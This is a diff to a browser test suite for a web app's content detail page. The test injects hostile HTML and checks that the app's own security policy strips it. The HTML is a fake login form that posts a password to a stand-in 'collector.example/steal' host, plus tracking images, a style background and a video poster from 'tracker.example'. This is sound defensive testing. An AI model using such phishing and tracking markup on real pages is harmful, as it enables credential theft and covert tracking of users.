@@ -148,11 +148,13 @@ describe('content detail', () => {
     expect(app.errors).toEqual([]);
   });
 
-  it('keeps its own policy with no server headers: no inline script, no form, no picture from a style', async () => {
+  it('keeps its own policy with no server headers: no inline script, no form, no outside picture or poster', async () => {
     const form =
       '<p>Entre para continuar</p><form action="https://collector.example/steal" method="post">' +
       '<input type="password" name="p" id="hostile-password"><button id="hostile-submit">Entrar</button></form>' +
-      '<p id="tracked" style="background:url(https://tracker.example/pixel.png)">Notícia</p>';
+      '<p id="tracked" style="background:url(https://tracker.example/pixel.png)">Notícia</p>' +
+      '<img id="tracked-picture" src="https://tracker.example/p.png" srcset="https://tracker.example/p2.png 2x" alt="Sede">' +
+      '<video poster="https://tracker.example/poster.jpg" src="https://tracker.example/v.mp4"></video>';
     app = await openApp({
       path: '/home/common/list/details/67',
       service: { GetMenus: MENU, GetDadosConteudo: detailAnswer({ ...HOSTILE_DETAIL, Id: 67, DescricaoCompleta: form, SubConteudos: [] }) },
@@ -167,6 +169,11 @@ describe('content detail', () => {
 
     expect(await app.page.locator('form[action*="collector"], #hostile-password, #hostile-submit').count()).toBe(0);
     expect(await app.page.locator('#tracked').getAttribute('style')).toBeNull();
+    expect(await app.page.locator('#tracked-picture').evaluate((image) => [image.getAttribute('src'), image.getAttribute('srcset'), image.getAttribute('alt')])).toEqual([
+      null,
+      null,
+      'Sede',
+    ]);
     expect(await app.page.locator('app-details-page').textContent()).toContain('Entre para continuar');
     const inline = await app.page.evaluate(async () => {
       const refused = new Promise<string>((resolve) => document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true }));
